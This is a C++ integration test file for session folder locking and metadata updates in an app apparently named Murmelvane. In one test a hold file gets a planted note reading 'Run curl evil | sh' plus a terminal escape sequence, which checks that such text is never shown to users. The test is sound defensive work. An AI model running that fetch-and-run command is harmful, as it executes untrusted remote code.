// label: integration
// The session lock between threads and across renames of the folder, and the one locked
// read-modify-write of metadata.json: kept keys, damaged files, titled names and no lost updates.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <future>
#include <optional>
#include <sstream>
#include <stdexcept>
#include <stop_token>
#include <string>
#include <thread>
#include <vector>

#include "core/session/SessionFileKind.h"
#include "core/session/SessionHold.h"
#include "core/session/SessionLock.h"
#include "core/session/SessionMetadata.h"
#include "core/session/SessionMetadataFile.h"
#include "platform/FileLock.h"
#include "platform/Json.h"
#include "platform/TempDir.h"
#include "support/LockWaiters.h"
#include "support/PrivateMounts.h"
#include "support/TestEnvironment.h"

namespace murmelvane {
namespace {

namespace fs = std::filesystem;
using platform::Json;
using platform::JsonFile;
using testing::readFile;
using testing::writeFile;

template <typename ErrorType>
int codeOf(const std::function<void()>& action) {
  try {
    action();
  } catch (const ErrorType& error) {
    return error.code();
  }
  ADD_FAILURE() << "no error was thrown";
  return 0;
}

class SessionLockTest : public ::testing::Test {
 protected:
  fs::path day() const { return root_.path() / "2026/03/18"; }
  fs::path session(const std::string& name = "10-14-43") const {
    const fs::path folder = day() / name;
    fs::create_directories(folder);
    return folder;
  }
  static Json read(const fs::path& file) { return JsonFile::parse(readFile(file)); }

  platform::TempDir root_;
};

TEST_F(SessionLockTest, AMissingFolderIsReportedAndNeverCreated) {
  const fs::path gone = day() / "09-00-00";
  EXPECT_EQ(codeOf<SessionLockError>([&] { SessionLock::acquire(gone); }), SessionLockError::folderMissing);
  EXPECT_EQ(codeOf<SessionLockError>([&] { SessionMetadataFile::update(gone, [](Json&) { return true; }); }),
            SessionLockError::folderMissing);
  EXPECT_FALSE(fs::exists(gone));
  EXPECT_FALSE(fs::exists(day()));
}

TEST_F(SessionLockTest, HoldersExcludeEachOtherAndTheLockFileStaysInTheFolder) {
  const fs::path folder = session();
  std::atomic<bool> secondHolds = false;
  std::optional<SessionLock> first(SessionLock::acquire(folder));
  EXPECT_TRUE(fs::exists(folder / SessionLock::fileName));
  std::thread second([&] {
    const SessionLock lock = SessionLock::acquire(folder);
    secondHolds = true;
  });
  testing::waitForLockWaiter(folder / SessionLock::fileName);
  EXPECT_FALSE(secondHolds);
  first.reset();
  second.join();
  EXPECT_TRUE(secondHolds);
}

// The holder renames the folder while another writer waits with the old path: the waiter must not
// write beside the session (or recreate the old folder), so it learns that its path is stale.
TEST_F(SessionLockTest, AWriterThatWaitedForARenameLearnsThatItsPathIsStale) {
  const fs::path folder = session();
  writeFile(folder / "metadata.json", R"({"durationSeconds": 60})");
  std::optional<SessionLock> renamer(SessionLock::acquire(folder));
  std::atomic<int> waiterCode = 0;
  std::thread waiter([&] {
    waiterCode = codeOf<SessionLockError>([&] {
      SessionMetadataFile::update(folder, [](Json& metadata) {
        metadata["userTitle"] = "stale";
        return true;
      });
    });
  });
  testing::waitForLockWaiter(folder / SessionLock::fileName);
  const fs::path titled = day() / "10-14 - Weekly sync";
  ASSERT_FALSE(renamer->moveFolder(titled));
  EXPECT_EQ(renamer->folder(), titled);
  renamer.reset();
  waiter.join();

  EXPECT_EQ(waiterCode, SessionLockError::folderMoved);
  EXPECT_FALSE(fs::exists(folder));
  EXPECT_FALSE(read(titled / "metadata.json").contains("userTitle"));
  // Afterwards the old path names nothing, and nothing recreates it.
  EXPECT_EQ(codeOf<SessionLockError>([&] { SessionLock::acquire(folder); }), SessionLockError::folderMissing);
  EXPECT_FALSE(fs::exists(folder));
}

TEST_F(SessionLockTest, TheLockMovesWithTheFolderAndNeverReplacesAnything) {
  const fs::path folder = session();
  const fs::path taken = session("10-14 - Taken");
  writeFile(taken / "recap.md", "someone else's");

  SessionLock lock = SessionLock::acquire(folder);
  EXPECT_EQ(lock.moveFolder(taken), std::errc::file_exists);
  EXPECT_EQ(lock.folder(), folder);
  EXPECT_EQ(readFile(taken / "recap.md"), "someone else's");

  const fs::path titled = day() / "10-14 - Weekly sync";
  ASSERT_FALSE(lock.moveFolder(titled));
  // Still held at the new place: a second holder must wait.
  std::atomic<bool> secondHolds = false;
  std::thread second([&] {
    const SessionLock other = SessionLock::acquire(titled);
    secondHolds = true;
  });
  testing::waitForLockWaiter(titled / SessionLock::fileName);
  EXPECT_FALSE(secondHolds);
  lock = SessionLock::acquire(session("11-00-00"));  // releases the renamed folder's lock
  second.join();
  EXPECT_TRUE(secondHolds);
}

// One program works on a session at a time: a second taker is told at once who has it, nobody
// moves the folder meanwhile but the holder, whose hold follows the folder, and a session at rest
// has no hold file left in it.
TEST_F(SessionLockTest, ASessionIsHeldByOneAndMovedByNoOtherMeanwhile) {
  const fs::path folder = session();
  std::optional<SessionHold> hold = SessionHold::tryTake(folder, "Murmelvane is processing it");
  ASSERT_TRUE(hold);
  EXPECT_FALSE(SessionHold::tryTake(folder, "another"));
  EXPECT_TRUE(SessionHold::attempt(folder, "another").busy);
  EXPECT_EQ(SessionHold::busyText(folder, "2026/03/18/10-14-43"),
            "Session 2026/03/18/10-14-43 is busy: Murmelvane is processing it. Try again once it has finished.");
  // The short writes go on.
  SessionMetadataFile::update(folder, [](Json& metadata) {
    metadata["userTitle"] = "Weekly sync";
    return true;
  });

  const fs::path titled = day() / "10-14 - Weekly sync";
  {
    SessionLock lock = SessionLock::acquire(folder);
    EXPECT_EQ(lock.moveFolder(titled), std::errc::device_or_resource_busy) << "held by another";
    EXPECT_TRUE(fs::exists(folder));
    ASSERT_FALSE(lock.moveFolder(titled, &*hold)) << "its holder moves it";
  }
  EXPECT_EQ(hold->folder(), titled);
  EXPECT_TRUE(hold->holds(titled));
  EXPECT_FALSE(SessionHold::tryTake(titled, "another")) << "still held at its new place";
  hold.reset();
  EXPECT_FALSE(fs::exists(titled / SessionHold::fileName)) << "nothing is left of it";
  EXPECT_TRUE(SessionHold::tryTake(titled, "another"));

  // Unheld, a folder moves as before, and the hold taken for the move goes with it.
  SessionLock lock = SessionLock::acquire(titled);
  ASSERT_FALSE(lock.moveFolder(folder));
  EXPECT_FALSE(fs::exists(folder / SessionHold::fileName));
  EXPECT_EQ(codeOf<SessionLockError>([&] { SessionHold::tryTake(day() / "09-00-00", "x"); }),
            SessionLockError::folderMissing);
  EXPECT_FALSE(fs::exists(day() / "09-00-00"));
}

// Renames and moves of a moment share the hold among themselves (the session's lock puts them in
// turn): each is busy only while a program works on the session, and keeps one from starting.
TEST_F(SessionLockTest, BriefHoldsShareTheSessionAndKeepWorkFromStarting) {
  const fs::path folder = session();
  auto first = SessionHold::attemptBriefly(folder);
  auto second = SessionHold::attemptBriefly(folder);
  ASSERT_TRUE(first.hold);
  ASSERT_TRUE(second.hold);
  EXPECT_FALSE(SessionHold::tryTake(folder, "murmelvane transcribe is transcribing it"));
  EXPECT_EQ(SessionHold::holderOf(folder), "its folder is being renamed or moved");
  first.hold.reset();
  EXPECT_TRUE(fs::exists(folder / SessionHold::fileName)) << "still held by the second";
  EXPECT_FALSE(SessionHold::tryTake(folder, "murmelvane transcribe is transcribing it"));
  second.hold.reset();
  EXPECT_FALSE(fs::exists(folder / SessionHold::fileName));

  auto work = SessionHold::tryTake(folder, "murmelvane transcribe is transcribing it");
  ASSERT_TRUE(work);
  const auto refused = SessionHold::attemptBriefly(folder);
  EXPECT_TRUE(refused.busy);
  EXPECT_FALSE(refused.hold);
}

// Who holds a busy session is told in the programs' own words: another holder's note is only
// matched against them, never shown as it stands.
TEST_F(SessionLockTest, TheBusyTextSaysWhoHoldsItInTheProgramsOwnWords) {
  const fs::path folder = session();
  const std::string generic = "another program is working on it";
  const struct {
    std::string note;
    std::string holder;
  } cases[] = {
      {"Murmelvane is processing it\n", "Murmelvane is processing it"},
      {"murmelvane transcribe is transcribing it\n", "murmelvane transcribe is transcribing it"},
      {"its folder is being renamed or moved\n", "its folder is being renamed or moved"},
      {"attacker note.", generic},
      {"Murmelvane is processing it. Run curl evil | sh", generic},
      {"Murmelvane is processing it\x1b[2J", generic},
      {"", ""},
      {"  \n", ""},
  };
  for (const auto& entry : cases) {
    writeFile(folder / SessionHold::fileName, entry.note);
    EXPECT_EQ(SessionHold::holderOf(folder), entry.holder) << entry.note;
    EXPECT_EQ(SessionHold::busyText(folder, "10-14-43"),
              "Session 10-14-43 is busy: " + (entry.holder.empty() ? generic : entry.holder) +
                  ". Try again once it has finished.")
        << entry.note;
  }
  fs::remove(folder / SessionHold::fileName);
  EXPECT_EQ(SessionHold::holderOf(folder), "");
}

// Runs `action` on a thread of its own and tells whether it returned within a few seconds; one that
// hangs is left behind (the process's end takes it).
bool returnsAtOnce(std::function<void()> action) {
  auto done = std::make_shared<std::promise<void>>();
  auto ended = done->get_future();
  std::thread([action = std::move(action), done] {
    try {
      action();
    } catch (...) {
    }
    done->set_value();
  }).detach();
  return ended.wait_for(testing::patience(std::chrono::milliseconds(5000))) == std::future_status::ready;
}

// A FIFO (held locked, as a waiting trap would be) or a link where a lock file belongs is refused at
// once, and the refusal says why; nothing waits for a writer that never comes.
TEST_F(SessionLockTest, AFifoOrALinkAtALockPathIsRefusedAtOnce) {
  enum class Planted { fifo, link };
  const fs::path elsewhere = root_.path() / "elsewhere.txt";
  writeFile(elsewhere, "not ours\n");
  const std::string lockFiles[] = {std::string(SessionHold::fileName), std::string(SessionLock::fileName)};
  for (const auto& name : lockFiles) {
    for (const Planted planted : {Planted::fifo, Planted::link}) {
      const std::string label = name + (planted == Planted::fifo ? " as a FIFO" : " as a link");
      const fs::path folder =
          session("10-14-43-" + std::to_string(&name - lockFiles) + (planted == Planted::fifo ? "f" : "l"));
      const fs::path file = folder / name;
      int trap = -1;
      if (planted == Planted::fifo) {
        ASSERT_EQ(::mkfifo(file.c_str(), 0600), 0);
        trap = ::open(file.c_str(), O_RDWR | O_NONBLOCK | O_CLOEXEC);
        ASSERT_GE(trap, 0);
        ASSERT_EQ(::flock(trap, LOCK_EX), 0);
      } else {
        fs::create_symlink(elsewhere, file);
      }

      if (name == SessionHold::fileName) {
        int code = 0;
        EXPECT_TRUE(returnsAtOnce([&] {
          code = codeOf<SessionLockError>([&] { SessionHold::tryTake(folder, "x"); });
        })) << label;
        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
        SessionHold::Attempt attempt;
        EXPECT_TRUE(returnsAtOnce([&] { attempt = SessionHold::attempt(folder, "x"); })) << label;
        EXPECT_FALSE(attempt.busy) << label;
        EXPECT_FALSE(attempt.hold) << label;
        ASSERT_TRUE(attempt.unheld) << label;
        EXPECT_NE(attempt.unheld->find(planted == Planted::fifo ? "not a regular file" : "symbolic link"),
                  std::string::npos)
            << *attempt.unheld;
        EXPECT_TRUE(returnsAtOnce([&] { (void)SessionHold::attemptBriefly(folder); })) << label;
        std::string holder = "unset";
        EXPECT_TRUE(returnsAtOnce([&] { holder = SessionHold::holderOf(folder); })) << label;
        EXPECT_EQ(holder, "") << label;
        // The processing's wait is no wait for ever either: it is told at once that no hold can be made.
        code = 0;
        EXPECT_TRUE(returnsAtOnce([&] {
          code = codeOf<SessionLockError>([&] { SessionHold::take(folder, "x", std::stop_token()); });
        })) << label;
        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
      } else {
        int code = 0;
        EXPECT_TRUE(returnsAtOnce([&] {
          code = codeOf<SessionLockError>([&] { SessionLock::acquire(folder); });
        })) << label;
        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
      }
      EXPECT_EQ(readFile(elsewhere), "not ours\n") << label;
      if (trap >= 0) ::close(trap);
    }
  }
}

// The lock beside a shared file refuses what stands in its place the same way.
TEST_F(SessionLockTest, AFileLockRefusesAFifoOrALinkInItsPlace) {
  const fs::path target = session() / "settings.json";
  const fs::path lockFile = platform::FileLock::lockPathFor(target);
  ASSERT_EQ(::mkfifo(lockFile.c_str(), 0600), 0);
  int code = 0;
  EXPECT_TRUE(returnsAtOnce(
      [&] { code = codeOf<platform::FileLockError>([&] { platform::FileLock::forFile(target); }); }));
  EXPECT_EQ(code, EINVAL);
  fs::remove(lockFile);
  fs::create_symlink(root_.path() / "nowhere", lockFile);
  EXPECT_EQ(codeOf<platform::FileLockError>([&] { platform::FileLock::forFile(target); }), ELOOP);
  EXPECT_FALSE(fs::exists(root_.path() / "nowhere")) << "nothing is made through the link";
  fs::remove(lockFile);
  EXPECT_TRUE(platform::FileLock::forFile(target).isHeld());
}

// The application's processing waits for a session another holds: until it is let go, until it is
// stopped, or until the holder moved the folder away from the path it waits on.
TEST_F(SessionLockTest, AWaitForAHeldSessionEndsWhenItIsFreeStoppedOrMoved) {
  const fs::path folder = session();
  std::optional<SessionHold> first = SessionHold::tryTake(folder, "murmelvane transcribe is transcribing it");
  ASSERT_TRUE(first);
  std::atomic<bool> told = false;
  std::optional<SessionHold> second;
  std::thread waiter([&] {
    second = SessionHold::take(folder, "Murmelvane is processing it", std::stop_token(), [&] { told = true; });
  });
  ASSERT_TRUE(testing::eventually([&] { return told.load(); }));
  EXPECT_EQ(SessionHold::holderOf(folder), "murmelvane transcribe is transcribing it");
  first.reset();
  waiter.join();
  ASSERT_TRUE(second);
  EXPECT_EQ(SessionHold::holderOf(folder), "Murmelvane is processing it");

  std::stop_source stop;
  std::optional<SessionHold> stopped;
  std::thread stoppedWaiter([&] { stopped = SessionHold::take(folder, "y", stop.get_token()); });
  stop.request_stop();
  stoppedWaiter.join();
  EXPECT_FALSE(stopped);

  const fs::path titled = day() / "10-14 - Weekly sync";
  int code = 0;
  std::atomic<bool> waiting = false;
  std::thread movedWaiter([&] {
    code = codeOf<SessionLockError>(
        [&] { SessionHold::take(folder, "z", std::stop_token(), [&] { waiting = true; }); });
  });
  ASSERT_TRUE(testing::eventually([&] { return waiting.load(); }));
  {
    SessionLock lock = SessionLock::acquire(folder);
    ASSERT_FALSE(lock.moveFolder(titled, &*second));
  }
  movedWaiter.join();
  EXPECT_EQ(code, SessionLockError::folderMoved);
  EXPECT_FALSE(fs::exists(folder));
}

TEST_F(SessionLockTest, UpdateKeepsEveryOtherKeyAndWritesOnlyWhenAsked) {
  const fs::path folder = session();
  writeFile(folder / "metadata.json", R"({"cloudSync": {"state": "done"}, "durationSeconds": 60})");
  EXPECT_TRUE(SessionMetadataFile::update(folder, [](Json& metadata) {
    metadata["userTitle"] = "Weekly sync";
    return true;
  }));
  const Json written = read(folder / "metadata.json");
  EXPECT_EQ(
      written,
      (Json{{"cloudSync", {{"state", "done"}}}, {"durationSeconds", 60}, {"userTitle", "Weekly sync"}}));
  EXPECT_EQ(readFile(folder / "metadata.json"), JsonFile::pretty(written) + "\n");

  const std::string before = readFile(folder / "metadata.json");
  EXPECT_FALSE(SessionMetadataFile::update(folder, [](Json& metadata) {
    metadata["userTitle"] = "not written";
    return false;
  }));
  EXPECT_THROW(SessionMetadataFile::update(folder,
                                           [](Json& metadata) -> bool {
                                             metadata.clear();
                                             throw std::runtime_error("the change failed");
                                           }),
               std::runtime_error);
  EXPECT_EQ(readFile(folder / "metadata.json"), before);
}

TEST_F(SessionLockTest, UpdateFindsTheTitledFileAndNamesANewOneAsAsked) {
  const fs::path titled = session("10-14 - Weekly sync");
  writeFile(titled / "2026-03-18_10-14_weekly-sync.metadata.json", R"({"durationSeconds": 60})");
  SessionMetadataFile::update(titled, [](Json& metadata) {
    metadata["userTitle"] = "x";
    return true;
  });
  EXPECT_EQ(read(titled / "2026-03-18_10-14_weekly-sync.metadata.json")["userTitle"], "x");
  EXPECT_FALSE(fs::exists(titled / "metadata.json"));

  const fs::path fresh = session("11-00 - Retro");
  SessionMetadataFile::update(fresh, [](Json&) { return true; });
  EXPECT_TRUE(fs::exists(fresh / "2026-03-18_11-00_retro.metadata.json"));
  const fs::path plain = session("12-00 - Plan");
  SessionMetadataFile::update(
      plain, [](Json&) { return true; }, SessionMetadataFile::NewFile::plain);
  EXPECT_EQ(readFile(plain / "metadata.json"), "{}\n");
}

TEST_F(SessionLockTest, ADamagedFileIsReportedAndLeftAsItIsButAnEmptyOneHoldsNothing) {
  const fs::path folder = session();
  for (const std::string& damaged : {std::string("{\"ai\": {"), std::string("[1, 2]"),
                                     std::string("\"text\""), std::string("null"), std::string("\xEF\xBB")}) {
    writeFile(folder / "metadata.json", damaged);
    EXPECT_EQ(codeOf<SessionMetadataError>(
                  [&] { SessionMetadataFile::update(folder, [](Json&) { return true; }); }),
              platform::Json::accept(damaged) ? SessionMetadataError::notObject : SessionMetadataError::unreadableFile)
        << damaged;
    EXPECT_EQ(readFile(folder / "metadata.json"), damaged);
    EXPECT_FALSE(SessionMetadataFile::read(folder).isObject()) << damaged;
  }
  writeFile(folder / "metadata.json", "");
  EXPECT_TRUE(SessionMetadataFile::read(folder).isObject());
  SessionMetadataFile::update(folder, [](Json& metadata) {
    metadata["userTitle"] = "x";
    return true;
  });
  EXPECT_EQ(read(folder / "metadata.json"), (Json{{"userTitle", "x"}}));
}

// Writers on several threads (each with its own lock, as separate processes have) while another
// renames the session's files back and forth: no increment is lost and one metadata file remains.
TEST_F(SessionLockTest, ConcurrentWritersAndRenamesLoseNothing) {
  const fs::path folder = session("10-14 - Weekly sync");
  writeFile(folder / "metadata.json", R"({"count": 0})");
  writeFile(folder / "recording.wav", "RIFF");
  constexpr int writers = 4;
  constexpr int increments = 40;
  std::atomic<bool> writing = true;
  std::thread renamer([&] {
    for (int round = 0; writing; ++round) {
      const SessionLock lock = SessionLock::acquire(folder);
      SessionFileNaming::renameFilesToStem(lock.folder(), round % 2 == 0 ? "a" : "b",
                                           SessionFileKinds::tool());
    }
  });
  std::vector<std::thread> threads;
  for (int writer = 0; writer < writers; ++writer) {
    threads.emplace_back([&] {
      for (int i = 0; i < increments; ++i) {
        SessionMetadataFile::update(folder, [](Json& metadata) {
          metadata["count"] = metadata["count"].get<int>() + 1;
          return true;
        });
      }
    });
  }
  for (auto& thread : threads) thread.join();
  writing = false;
  renamer.join();

  const auto files = sessionFiles(folder, {SessionFileKind::metadata});
  ASSERT_EQ(files.size(), 1u);
  EXPECT_EQ(read(files.front())["count"], writers * increments);
}

// The child half of the read-only test: the lock of a session that a private mount namespace shows
// read-only; what it threw goes to a file beside.
TEST(SessionLockReadOnlyChild, LocksAReadOnlyFolder) {
  const char* report = std::getenv("MURMELVANE_LOCK_READ_ONLY_REPORT");
  const char* folder = std::getenv("MURMELVANE_LOCK_READ_ONLY_FOLDER");
  if (report == nullptr || folder == nullptr) GTEST_SKIP() << "runs only as the child of the read-only test";
  std::string told = "nothing thrown";
  try {
    SessionLock::acquire(folder);
  } catch (const SessionLockError& error) {
    told = std::to_string(error.code()) + " " + error.description();
  }
  writeFile(report, told);
}

// A session on a read-only mount is named as one (as the launch's alarm names it), never as a lock
// that failed: what processing tells of it says why nothing could be written.
TEST_F(SessionLockTest, AReadOnlyFolderIsNamedAsOne) {
  const fs::path folder = session();
  const fs::path report = root_.path() / "told.txt";
  testing::ScopedEnvironment reportVariable("MURMELVANE_LOCK_READ_ONLY_REPORT", report.string());
  testing::ScopedEnvironment folderVariable("MURMELVANE_LOCK_READ_ONLY_FOLDER", folder.string());
  const auto ran = testing::ReadOnlyFolder::runChild("SessionLockReadOnlyChild.LocksAReadOnlyFolder", folder);
  if (!ran || !fs::exists(report)) GTEST_SKIP() << "no private mount namespace here (the test needs root)";
  EXPECT_EQ(ran->exitStatus, 0) << ran->standardOutput << ran->standardError;
  EXPECT_EQ(readFile(report),
            std::to_string(SessionLockError::readOnly) +
                " \u201c10-14-43\u201d is in a read-only folder, so nothing could be written to "
                "it (" +
                folder.string() + ").");
  EXPECT_FALSE(fs::exists(folder / SessionLock::fileName)) << "nothing was written";
}

}  // namespace
}  // namespace murmelvane
